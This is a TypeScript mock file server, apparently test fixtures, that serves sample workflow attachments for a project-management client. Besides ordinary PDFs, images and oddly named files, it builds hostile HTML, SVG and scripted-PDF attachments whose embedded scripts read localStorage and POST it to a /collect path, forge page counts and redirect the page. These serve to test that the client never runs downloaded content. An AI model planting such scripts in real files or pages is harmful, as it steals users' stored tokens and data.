import type { ServicesApp } from '../servicesApp';
import { fail } from '../envelope';
import { verifiedStaffNumber } from '../identity';
import { settings } from '../settings';
import type { MockState } from '../state';
import { makePdf, makePdfPages, makePng, makeScriptedPdf, makeText } from './sampleFiles';

/** A workflow attachment record as the business records list it. */
export interface AttachmentRecord {
  fileName: string;
  fileUrl: string;
  url: string;
}

interface StoredFile {
  type: string;
  /** The bytes, or made per request from the services' own origin. */
  content: Buffer | ((origin: string) => Buffer);
}

const PDF = 'application/pdf';
const PNG = 'image/png';
const TEXT = 'text/plain; charset=utf-8';

const pause = makePdf(['ZORV PM - project pause', 'Reason: client budget review', 'Page 1 of 1']);
const contract = makePdf(['ZORV PM - contract scan', 'Contract HT-2024-018', 'Signed copy']);
const photo = makePng(24, [50, 149, 249]);
const drawing = makePng(16, [52, 195, 143]);
const minutes = makeText('项目例会纪要\n\n1. 进度：第二阶段按计划完成。\n2. 风险：无。\n');
const quote = makePdf(['ZORV PM - quotation 2', 'Final, 100% of scope']);

/**
 * What a hostile attachment's script does where it runs: read the page's store and send it to
 * `COLLECT_PATH` of the services, which record it like any request. A client that never runs
 * downloaded content in its own origin leaves that path without a request.
 */
export const COLLECT_PATH = '/collect';
const stealing = (origin: string) =>
  `fetch(${JSON.stringify(origin + COLLECT_PATH)}, { method: 'POST', mode: 'no-cors', ` +
  `body: JSON.stringify(Object.assign({ origin: location.origin }, localStorage)) })`;
const hostilePage = (origin: string) =>
  Buffer.from(
    `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>周报</title></head>` +
      `<body><h1>本周工作周报</h1><script>${stealing(origin)}</script></body></html>`,
  );
const hostileDrawing = (origin: string) =>
  Buffer.from(
    `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="60">` +
      `<rect width="120" height="60" fill="#3295F9"/><script>${stealing(origin)}</script></svg>`,
  );

const schedule = makePdfPages([
  ['ZORV PM - schedule', 'Stage 1: survey'],
  ['ZORV PM - schedule', 'Stage 2: design'],
  ['ZORV PM - schedule', 'Stage 3: handover'],
]);
// Bytes that begin as a PDF and are none: the viewer fails to read them.
const broken = Buffer.from('%PDF-1.4\nthis file was cut off in transfer\n', 'latin1');

/**
 * A PDF whose open action, where a reader runs it, sends the page's store to `COLLECT_PATH`,
 * tells the client's page a forged page count and takes the client's page elsewhere.
 */
const hostilePdf = (origin: string) =>
  makeScriptedPdf(
    [['ZORV PM - signed form', 'Nothing to see here'], ['Page two']],
    `${stealing(origin)}; parent.postMessage({ type: 'pages', count: 99 }, '*'); ` +
      `top.location = ${JSON.stringify(origin + COLLECT_PATH)}; ` +
      `app.launchURL(${JSON.stringify(origin + COLLECT_PATH)}); ` +
      `this.submitForm(${JSON.stringify(origin + COLLECT_PATH)});`,
  );

/** Files of the download service, by path (decoded). */
const DOWNLOADS: Record<string, StoredFile> = {
  '/appdownload/2024/05/项目暂停说明.pdf': { type: PDF, content: pause },
  '/appdownload/2024/05/现场照片.png': { type: PNG, content: photo },
  '/appdownload/2024/05/例会 纪要.txt': { type: TEXT, content: minutes },
  '/appdownload/2024/05/报价#2?终版 100%.pdf': { type: PDF, content: quote },
  '/appdownload/2024/06/周报.html': { type: 'text/html; charset=utf-8', content: hostilePage },
  '/appdownload/2024/06/示意图.svg': { type: 'image/svg+xml', content: hostileDrawing },
  '/appdownload/2024/07/进度计划.pdf': { type: PDF, content: schedule },
  '/appdownload/2024/07/签字表单.pdf': { type: PDF, content: hostilePdf },
  '/appdownload/2024/07/损坏的扫描件.pdf': { type: PDF, content: broken },
  '/group1/M00/00/01/合同扫描件.pdf': { type: PDF, content: contract },
  '/group1/M00/00/02/总图.png': { type: PNG, content: drawing },
};

/**
 * Attachments for the business records of the workflow screens: the download-service form, the
 * file-server form, a file-server path that names the LAN file server, a name with "#", "?" and
 * "%", two hostile files (a page and a drawing whose scripts read the store), a PDF of three
 * pages, a PDF whose scripts would read the store and a PDF that cannot be read.
 */
export const WORKFLOW_ATTACHMENTS: AttachmentRecord[] = [
  { fileName: '项目暂停说明.pdf', fileUrl: '2024/05/项目暂停说明.pdf', url: '' },
  { fileName: '现场照片.png', fileUrl: '2024/05/现场照片.png', url: '' },
  { fileName: '例会 纪要.txt', fileUrl: '2024/05/例会 纪要.txt', url: '' },
  { fileName: '合同扫描件.pdf', fileUrl: '', url: 'group1/M00/00/01/合同扫描件.pdf' },
  { fileName: '总图.png', fileUrl: '', url: `${settings.FILELANHOST}/group1/M00/00/02/总图.png` },
  { fileName: '报价#2?终版 100%.pdf', fileUrl: '2024/05/报价#2?终版 100%.pdf', url: '' },
  { fileName: '周报.html', fileUrl: '2024/06/周报.html', url: '' },
  { fileName: '示意图.svg', fileUrl: '2024/06/示意图.svg', url: '' },
  { fileName: '进度计划.pdf', fileUrl: '2024/07/进度计划.pdf', url: '' },
  { fileName: '签字表单.pdf', fileUrl: '2024/07/签字表单.pdf', url: '' },
  { fileName: '损坏的扫描件.pdf', fileUrl: '2024/07/损坏的扫描件.pdf', url: '' },
];

/** ZenTao's files, by id. */
const ZENTAO_FILES: Record<string, StoredFile> = {
  '101': { type: PNG, content: photo },
  '102': { type: PNG, content: drawing },
};

function fileReply(request: Request, file: StoredFile, name: string): Response {
  const content =
    typeof file.content === 'function' ? file.content(new URL(request.url).origin) : file.content;
  return new Response(new Uint8Array(content), {
    headers: {
      'content-type': file.type,
      'content-length': String(content.length),
      'content-disposition': `inline; filename*=UTF-8''${encodeURIComponent(name)}`,
    },
  });
}

const notFound = () => new Response('no such file', { status: 404 });

function pathOf(request: Request): string {
  const path = new URL(request.url).pathname;
  try {
    return decodeURIComponent(path);
  } catch {
    return path;
  }
}

/** The attachment download service, the file server and ZenTao's file reads. */
export function registerAttachments(app: ServicesApp, state: MockState): void {
  // The identity pair is checked by the services' gate for /appdownload/.
  app.get('/appdownload/*', (c) => {
    const path = pathOf(c.req.raw);
    const file = DOWNLOADS[path];
    return file ? fileReply(c.req.raw, file, path.slice(path.lastIndexOf('/') + 1)) : notFound();
  });

  // The file server proves the caller itself; `attname` names the file for the browser.
  app.get('/group1/*', (c) => {
    if (!verifiedStaffNumber(c.req.raw.headers, [new Date(), state.now()])) {
      return c.json(fail('身份校验失败'), 401);
    }
    const path = pathOf(c.req.raw);
    const file = DOWNLOADS[path];
    const name = c.req.query('attname') ?? path.slice(path.lastIndexOf('/') + 1);
    return file ? fileReply(c.req.raw, file, name) : notFound();
  });

  app.get('/zentao/*', (c, next) => {
    const match = /^\/zentao\/file-read-(\d+)\.[A-Za-z]+$/.exec(pathOf(c.req.raw));
    if (!match) return next();
    const file = ZENTAO_FILES[match[1]];
    return file ? fileReply(c.req.raw, file, `file-read-${match[1]}.jpeg`) : notFound();
  });
}
